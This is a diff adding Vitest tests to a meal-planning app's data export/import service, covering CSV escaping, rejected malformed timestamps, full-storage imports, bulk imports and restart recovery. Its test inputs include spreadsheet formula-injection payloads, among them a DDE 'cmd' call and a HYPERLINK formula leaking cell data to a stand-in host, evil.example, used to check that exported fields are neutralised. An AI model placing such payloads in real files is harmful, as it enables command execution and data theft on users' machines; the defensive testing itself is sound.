@@ -7,37 +7,40 @@ import { MealRecordModel } from '../../models/data/record/MealRecordModel'
 import { ShoppingItemModel } from '../../models/data/plan/ShoppingItemModel'
 import { RecipeModel } from '../../models/recipe/RecipeModel'
 import { IdbBoxStore } from '../../platform/boxStore/IdbBoxStore'
+import { failWrites } from '../../platform/boxStore/failWrites'
+import { MemoryPreferencesBackend } from '../../platform/preferences/MemoryPreferencesBackend'
+import { registry } from '../../services/core/di'
 import { MemoryExportFiles } from '../../platform/files/MemoryExportFiles'
 import { resetPlatformForTests, setPlatformForTests } from '../../platform'
-import { DataExportService } from '../../services/data/business/dataExport/DataExportService'
+import { DataExportService, importOutcomeText } from '../../services/data/business/dataExport/DataExportService'
 import { DATA_SOURCES, DataSource, ExportFormat, sourceKey } from '../../services/data/business/dataExport/DataSource'
 import { HiveService } from '../../services/data/storage/HiveService'
 import { LoggerService } from '../../services/log/LoggerService'
 import { setClock } from '../../utils/clock'
-import { BrowseHistoryController } from '../browse/BrowseHistoryController'
+import { BROWSE_HISTORY_KEY, BrowseHistoryController } from '../browse/BrowseHistoryController'
 import { FavoritesController } from '../browse/FavoritesController'
-import { FakeTextPrefs, FakeToaster } from '../browse/recordFakes'
+import { FakeTextPrefs } from '../browse/recordFakes'
 import { favoriteBox } from '../browse/recordDeps'
 import { CookingNoteController } from './CookingNoteController'
 import { MealRecordController } from './MealRecordController'
 import { ShoppingListController } from './ShoppingListController'
 import { WeeklyMenuController, weeklyMenuBox } from './WeeklyMenuController'
-import { browseHistoryOwner, cookingNotesOwner, favoritesOwner, mealRecordsOwner, shoppingListOwner, weeklyMenuOwner } from './dataSourceOwners'
+import { browseHistoryOwner, cookingNotesOwner, favoritesOwner, mealRecordsOwner, registryDataSourceOwners, shoppingListOwner, weeklyMenuOwner } from './dataSourceOwners'
 
 // Wednesday 12 March 2025: the planned week runs from Monday the 10th.
 const MON = '2025-03-10'
 const WED = '2025-03-12'
 
 /** One device: the real box store on its own empty IndexedDB, its own preferences, all six owners. */
-async function device() {
+async function device(factory = new IDBFactory()) {
   HiveService.resetForTests()
-  const factory = new IDBFactory()
   setPlatformForTests({ boxStore: new IdbBoxStore(() => factory) })
   const hive = HiveService._instance
   await hive.init()
   const prefs = new FakeTextPrefs()
-  const quiet = () => {}
-  const favorites = new FavoritesController({ box: favoriteBox(hive), toast: new FakeToaster() })
+  const toasts: string[] = []
+  const quiet = (text: string) => void toasts.push(text)
+  const favorites = new FavoritesController({ box: favoriteBox(hive), toast: { show: quiet } })
   favorites.onInit()
   const history = new BrowseHistoryController({ prefs: async () => prefs })
   history.onInit()
@@ -60,7 +63,7 @@ async function device() {
   }
   const files = new MemoryExportFiles()
   const service = new DataExportService({ owners: (s) => owners[s], files })
-  return { favorites, history, notes, shopping, meals, week, owners, files, service }
+  return { hive, prefs, toasts, favorites, history, notes, shopping, meals, week, owners, files, service }
 }
 type Device = Awaited<ReturnType<typeof device>>
 
@@ -131,5 +134,183 @@ describe('importing one export file twice', () => {
     expect([...preview.sources]).toEqual(DATA_SOURCES)
     expect(await origin.service.importFromJson(preview.content, preview.sources)).toBe(0)
     expect(DATA_SOURCES.map((s) => exported(origin, s))).toEqual(before)
+  })
+})
+
+/** The rows of a CSV text (RFC 4180), each field with whether it stood between quotes. */
+function parseCsv(text: string): { value: string; quoted: boolean }[][] {
+  const rows: { value: string; quoted: boolean }[][] = []
+  let row: { value: string; quoted: boolean }[] = []
+  let i = 0
+  while (i < text.length) {
+    let value = ''
+    const quoted = text[i] === '"'
+    if (quoted) {
+      i++
+      for (;;) {
+        const q = text.indexOf('"', i)
+        if (q < 0) throw new Error('an open quote')
+        value += text.slice(i, q)
+        i = q + 1
+        if (text[i] !== '"') break
+        value += '"'
+        i++
+      }
+    } else {
+      let end = i
+      while (end < text.length && text[end] !== ',' && text[end] !== '\n') end++
+      value = text.slice(i, end)
+      i = end
+    }
+    row.push({ value, quoted })
+    if (text[i] === ',') i++
+    else if (text[i] === '\n' || i >= text.length) {
+      rows.push(row)
+      row = []
+      i++
+    } else throw new Error(`text after a closing quote at ${i}`)
+  }
+  return rows
+}
+
+/** Texts a spreadsheet would run, or that break out of their field or row. */
+const HOSTILE = [
+  "=cmd|' /C calc'!A0",
+  '=HYPERLINK("http://evil.example/?d="&A1,"点我")',
+  '+1+cmd|x',
+  '-2+3',
+  '@SUM(A1:A2)',
+  '\t=1+1',
+  '\r=1+1',
+  'ok"\n"=1+1","forged',
+]
+
+/** An entry of each source whose every free text is `h`, with valid times; the week is this one. */
+const hostileEntry: Record<DataSource, (h: string, d: Device) => Record<string, unknown>> = {
+  favorites: (h) => ({ id: 9001, title: h, intro: h, category_name: h, createdAt: h, favorite_type: 'recipe' }),
+  shoppingList: (h) => ({ name: h, amount: h, unit: h, category: 'meat', isChecked: false, recipeId: null, createdAt: '2025-03-11T09:00:00.000' }),
+  mealRecords: (h) => ({ date: '2025-03-11', mealType: h, recipeId: null, recipeTitle: h, calories: 100, note: h, createdAt: '2025-03-11T12:00:00.000' }),
+  cookingNotes: (h) => ({ id: h, recipeId: h, title: h, content: h, tags: [h], createdAt: '2025-03-11T09:00:00.000' }),
+  weeklyMenu: (h, d) => {
+    const week = exported(d, DataSource.weeklyMenu) as { daily_menus: Record<string, Record<string, unknown>> }
+    week.daily_menus[MON].lunch = { recipe_id: 3, recipe_title: h, cover: h, ingredients: [{ name: h, amount: h, unit: h }] }
+    return week
+  },
+  browseHistory: (h) => ({ id: `${h}_1`, recipeId: h, title: h, coverImage: h, category: h, viewedAt: '2025-03-10T08:00:00.000', viewCount: 2 }),
+}
+
+describe('the CSV export of imported entries', () => {
+  it.each(DATA_SOURCES.flatMap((source) => HOSTILE.map((hostile) => ({ source, hostile }))))('$source with $hostile: one quoted row per entry, nothing a spreadsheet would run', async ({ source, hostile }) => {
+    const d = await device()
+    const entry = hostileEntry[source](hostile, d)
+    expect(await d.service.importFromJson(JSON.stringify({ [sourceKey(source)]: source === DataSource.weeklyMenu ? entry : [entry] }), [source])).toBe(1)
+    const [header, ...rows] = parseCsv(d.owners[source].exportToCsv())
+    expect(rows).toHaveLength(1)
+    expect(rows[0]).toHaveLength(header.length)
+    for (const field of rows[0]) {
+      expect(field.quoted).toBe(true)
+      expect(field.value).not.toMatch(/^[=+\-@\t\r]/)
+    }
+  })
+})
+
+describe('imported times that are no times', () => {
+  const goodTimes = { createdAt: '2025-03-11T09:00:00.000' }
+  const cases = [
+    { source: DataSource.shoppingList, field: 'createdAt', entry: (t: string) => ({ name: '盐', amount: '1', isChecked: false, createdAt: t }) },
+    { source: DataSource.mealRecords, field: 'date', entry: (t: string) => ({ ...goodTimes, date: t, mealType: 'lunch', recipeTitle: '粥' }) },
+    { source: DataSource.mealRecords, field: 'createdAt', entry: (t: string) => ({ date: '2025-03-11', mealType: 'lunch', recipeTitle: '粥', createdAt: t }) },
+    { source: DataSource.cookingNotes, field: 'createdAt', entry: (t: string) => ({ id: 'n9', recipeId: '42', content: '少放糖', createdAt: t }) },
+  ]
+  const badTimes = ["=cmd|' /C calc'!A0", '=HYPERLINK("http://evil.example")', '2025-03-11\n=1+1', '2025-02-30', '明天', ' 2025-03-11']
+  it.each(cases.flatMap((c) => badTimes.map((bad) => ({ ...c, bad }))))('$source $field $bad: the entry is skipped and not counted', async ({ source, entry, bad }) => {
+    const d = await device()
+    const good = entry('2025-03-11')
+    const text = JSON.stringify({ [sourceKey(source)]: [entry(bad), { ...good, id: 'n10' }] })
+    expect(await d.service.importFromJson(text, [source])).toBe(1)
+    expect(JSON.parse(d.owners[source].exportToJson())).toHaveLength(1)
+    expect(d.owners[source].exportToCsv()).not.toContain(bad)
+  })
+})
+
+describe('an import into full storage', () => {
+  const many = (n: number) => ({
+    favorites: Array.from({ length: n }, (_, i) => ({ id: 1000 + i, title: `菜${i}`, favorite_type: 'recipe' })),
+    shoppingList: Array.from({ length: n }, (_, i) => ({ name: `料${i}`, amount: '1', isChecked: false, createdAt: '2025-03-11T09:00:00.000' })),
+    mealRecords: Array.from({ length: n }, (_, i) => ({ date: '2025-03-11', mealType: 'lunch', recipeTitle: `饭${i}`, calories: i, createdAt: '2025-03-11T12:00:00.000' })),
+    cookingNotes: Array.from({ length: n }, (_, i) => ({ id: `n${i}`, recipeId: '42', content: `记${i}`, createdAt: '2025-03-11T09:00:00.000' })),
+  })
+  const full = () => new DOMException('The quota has been exceeded.', 'QuotaExceededError')
+  it.each([
+    { source: DataSource.favorites, n: 2000, kept: 500 },
+    { source: DataSource.shoppingList, n: 40, kept: 10 },
+    { source: DataSource.mealRecords, n: 40, kept: 10 },
+    { source: DataSource.cookingNotes, n: 40, kept: 10 },
+  ] as const)('$source: $n entries, room for $kept: says the storage is full and shows what was kept', async ({ source, n, kept }) => {
+    const d = await device()
+    // The notes' copy in the preferences is full as well.
+    d.prefs.setString = async () => Promise.reject(full())
+    const stop = failWrites('quota exceeded', { after: kept })
+    let outcome
+    try {
+      // The weekly menu comes after the full source and is not tried.
+      const week = exported(d, DataSource.weeklyMenu)
+      outcome = await d.service.importWithOutcome(JSON.stringify({ [sourceKey(source)]: many(n)[source], weekly_menu: week }), [source, DataSource.weeklyMenu])
+    } finally {
+      stop()
+    }
+    expect(outcome).toEqual({ stored: kept, storageFull: true })
+    expect(importOutcomeText(outcome)).toBe(`⚠️ 设备存储空间已满：已导入 ${kept} 条，其余未能保存`)
+    expect([d.owners[source].count(), JSON.parse(d.owners[source].exportToJson()).length]).toEqual([kept, kept])
+    expect(d.toasts).toEqual([])
+  })
+
+  it('says nothing of full storage when everything was kept', async () => {
+    const d = await device()
+    const outcome = await d.service.importWithOutcome(JSON.stringify({ favorites: many(3).favorites }), [DataSource.favorites])
+    expect([outcome, importOutcomeText(outcome)]).toEqual([{ stored: 3, storageFull: false }, '✅ 成功导入 3 条数据'])
+  })
+})
+
+describe('a large import', () => {
+  it.each([DataSource.shoppingList, DataSource.mealRecords])('%s: 1,000 entries read the list once, write each once and show no message per entry', async (source) => {
+    const d = await device()
+    const reads = vi.spyOn(d.hive, source === DataSource.shoppingList ? 'getAllShoppingItemsWithKeys' : 'getRecordedDates')
+    const entries = Array.from({ length: 1000 }, (_, i) =>
+      source === DataSource.shoppingList
+        ? { name: `料${i}`, amount: '1', isChecked: false, createdAt: '2025-03-11T09:00:00.000' }
+        : { date: `2025-${String(1 + (i % 12)).padStart(2, '0')}-${String(1 + (i % 28)).padStart(2, '0')}`, mealType: 'lunch', recipeTitle: `饭${i}`, calories: i, createdAt: '2025-03-11T12:00:00.000' },
+    )
+    expect(await d.service.importFromJson(JSON.stringify({ [sourceKey(source)]: entries }), [source])).toBe(1000)
+    expect(reads.mock.calls.length).toBeLessThanOrEqual(2)
+    expect(d.toasts).toEqual([])
+    expect(JSON.parse(d.owners[source].exportToJson())).toHaveLength(1000)
+  })
+})
+
+describe('the app owners after a restart', () => {
+  afterEach(() => registry.reset())
+
+  it('read every source from disk, though nothing registered their controllers', async () => {
+    const factory = new IDBFactory()
+    const origin = await device(factory)
+    await fill(origin)
+    const before = DATA_SOURCES.map((s) => exported(origin, s))
+    await origin.hive.flush()
+    // The next start: the same disk, preferences holding the history, an empty registry.
+    registry.reset()
+    HiveService.resetForTests()
+    setPlatformForTests({
+      boxStore: new IdbBoxStore(() => factory),
+      preferences: new MemoryPreferencesBackend({ [BROWSE_HISTORY_KEY]: JSON.stringify(origin.prefs.values.get(BROWSE_HISTORY_KEY)) }),
+    })
+    await HiveService._instance.init()
+    const after = []
+    for (const source of DATA_SOURCES) {
+      const owner = registryDataSourceOwners(source)
+      await owner?.prepare?.()
+      after.push(owner ? JSON.parse(owner.exportToJson()) : null)
+    }
+    expect(after).toEqual(before)
   })
 })
